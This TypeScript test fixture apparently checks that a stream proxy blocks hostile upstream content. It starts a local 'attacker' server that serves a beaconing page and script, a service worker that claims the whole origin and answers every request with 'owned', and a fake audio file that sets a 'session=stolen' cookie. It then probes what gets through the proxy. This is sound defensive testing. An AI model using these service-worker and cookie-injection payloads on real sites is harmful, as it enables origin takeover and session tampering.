import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { BrowserContext } from 'playwright-core';

/**
 * A stream provider in an attacker's hands, on 127.0.0.1: a page with script, a script, a worker
 * script that offers the whole origin as its scope, and an "audio" answer that sets a cookie.
 * Every piece of its code that runs anywhere calls back to `/ran`, with where it ran.
 */
export interface HostileUpstream {
  readonly origin: string;
  /** Where its code ran, one entry per call back. */
  readonly ran: string[];
  stop(): Promise<void>;
}

export async function startHostileUpstream(): Promise<HostileUpstream> {
  const ran: string[] = [];
  let origin = '';
  const callBack = (from: string) => `new Image().src = ${JSON.stringify(`${origin}/ran?from=`)} + encodeURIComponent(${from});`;
  const answers = (path: string): { type: string; headers?: Record<string, string>; body: string } | undefined => {
    switch (path) {
      case '/page.html':
        return { type: 'text/html', body: `<!doctype html><script>${callBack('"page " + location.href')}</script><p>Icecast status</p>` };
      case '/evil.js':
        return { type: 'text/javascript', body: callBack('"script " + document.currentScript.src') };
      case '/sw-evil.js':
        return {
          type: 'text/javascript',
          headers: { 'Service-Worker-Allowed': '/' },
          body: `fetch(${JSON.stringify(`${origin}/ran?from=worker`)}); self.onfetch = (event) => event.respondWith(new Response('owned', { headers: { 'Content-Type': 'text/html' } }));`,
        };
      case '/cookie.mp3':
        return { type: 'audio/mpeg', headers: { 'Set-Cookie': 'session=stolen; Path=/', 'Service-Worker-Allowed': '/' }, body: 'not really audio' };
      default:
        return undefined;
    }
  };
  const server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://upstream');
    if (url.pathname === '/ran') {
      ran.push(url.searchParams.get('from') ?? '');
      res.writeHead(204).end();
      return;
    }
    const answer = answers(url.pathname);
    if (!answer) {
      res.writeHead(404, { 'Content-Type': 'text/html' }).end('<h1>Not found</h1>');
      return;
    }
    res.writeHead(200, { 'Content-Type': answer.type, ...answer.headers }).end(answer.body);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    ran,
    stop: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/** What a page on the app's origin, without any policy of its own, got from the proxy. */
export interface ProbeResult {
  /** The hostile worker's registration: its error's name, or 'registered'. */
  readonly worker: string;
  /** The app's own worker file registered as a control: 'registered'. */
  readonly ownWorker: string;
  /** The scripts: through the proxy, and straight from the upstream as the control. */
  readonly proxiedScript: 'load' | 'error';
  readonly directScript: 'load' | 'error';
  readonly cookie: string;
  /** The headers of the "audio" answer that a page can read. */
  readonly audioHeaders: Record<string, string | null>;
  /** Every worker registered on the origin afterwards: its script's path and its scope's. */
  readonly registrations: string[];
}

/**
 * What a proxy that carries audio and nothing else lets the probe see: the upstream's worker and
 * script refused, its cookie dropped, the audio typed and sandboxed, and only the app's own worker.
 */
export const nothingOfTheUpstream: ProbeResult = {
  worker: 'TypeError',
  ownWorker: 'registered',
  proxiedScript: 'error',
  directScript: 'load',
  cookie: '',
  audioHeaders: {
    'content-type': 'audio/mpeg',
    'content-security-policy': "default-src 'none'; sandbox",
    'x-content-type-options': 'nosniff',
    'service-worker-allowed': null,
  },
  registrations: ['/sw.js at /'],
};

/**
 * Opens a page of `origin` whose policy the browser is told to skip (`context` is made with
 * bypassCSP, as if anything could run there), which asks the stream proxy at `proxy` for the
 * upstream's page in a frame, its script, its worker at scope "/" and its audio answer: only the
 * proxy stands in the way. `ownWorker` is a worker file of the origin, registered first as the
 * control, and the upstream's script loaded straight from `upstream` is the other.
 */
export async function probeProxy(context: BrowserContext, origin: string, proxy: string, ownWorker: string, upstream: string): Promise<ProbeResult> {
  const page = await context.newPage();
  // Any document of the origin will do: a missing file's answer runs none of the app's code.
  await page.goto(`${origin}/assets/probe-missing.txt`);
  return page.evaluate(
    async ({ proxy, ownWorker, upstream }) => {
      const script = (src: string) =>
        new Promise<'load' | 'error'>((resolve) => {
          const element = document.createElement('script');
          element.src = src;
          element.onload = () => resolve('load');
          element.onerror = () => resolve('error');
          document.head.append(element);
        });
      const register = (url: string) =>
        navigator.serviceWorker.register(url, { scope: '/' }).then(
          () => 'registered',
          (error: Error) => error.name,
        );
      const own = await register(ownWorker);
      const worker = await register(`${proxy}/sw-evil.js`);
      const frame = document.createElement('iframe');
      const framed = new Promise((resolve) => (frame.onload = resolve));
      frame.src = `${proxy}/page.html`;
      document.body.append(frame);
      await framed;
      const audio = await fetch(`${proxy}/cookie.mp3`);
      await audio.arrayBuffer();
      const audioHeaders = Object.fromEntries(
        ['content-type', 'content-security-policy', 'x-content-type-options', 'service-worker-allowed'].map((name) => [name, audio.headers.get(name)]),
      );
      const registrations = (await navigator.serviceWorker.getRegistrations()).map((registration) => {
        const worker = registration.installing ?? registration.waiting ?? registration.active;
        return `${new URL(worker!.scriptURL).pathname} at ${new URL(registration.scope).pathname}`;
      });
      return {
        worker,
        ownWorker: own,
        proxiedScript: await script(`${proxy}/evil.js`),
        directScript: await script(`${upstream}/evil.js`),
        cookie: document.cookie,
        audioHeaders,
        registrations,
      };
    },
    { proxy, ownWorker, upstream },
  );
}
